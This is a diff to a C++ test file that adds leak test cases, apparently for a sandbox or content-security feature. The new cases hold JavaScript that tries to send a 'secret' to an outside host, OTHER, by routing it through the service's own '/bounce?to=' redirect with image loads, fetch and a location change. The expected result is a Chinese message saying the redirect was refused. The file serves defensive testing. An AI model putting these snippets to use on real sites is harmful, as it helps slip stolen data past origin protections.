@@ -115,6 +115,15 @@ const std::vector<LeakCase>& LeakCases() {
         // The service under another name: its request again would ring the phones again.
         Tries("TheServiceAsLocalhost",
               "new Image().src = location.href.replace('//127.0.0.1:', '//localhost:');"),
+        // The service's own redirects of what is not the press's load lead nowhere else.
+        Tries("ThroughTheServicesRedirect",
+              "var away = '/bounce?to=' + encodeURIComponent(OTHER + '/leak?s=' + secret);"
+              "new Image().src = away; fetch(away).catch(function () {});"),
+        {"LeavesThroughTheServicesRedirect", "",
+         "setTimeout(function () { fetch('/report?what=LeavesThroughTheServicesRedirect&result="
+         "tried').then(function () { location = '/bounce?to=' +"
+         "  encodeURIComponent(OTHER + '/leak?s=' + secret); }); }, 50);",
+         "", "", "", false, false, "未显示：回复要转到不允许的地址。"},
         // One page on: a result page of the service reports what the reply held.
         LeadsOn("PingOfALink",
                 "setTimeout(function () { var link = document.createElement('a');"
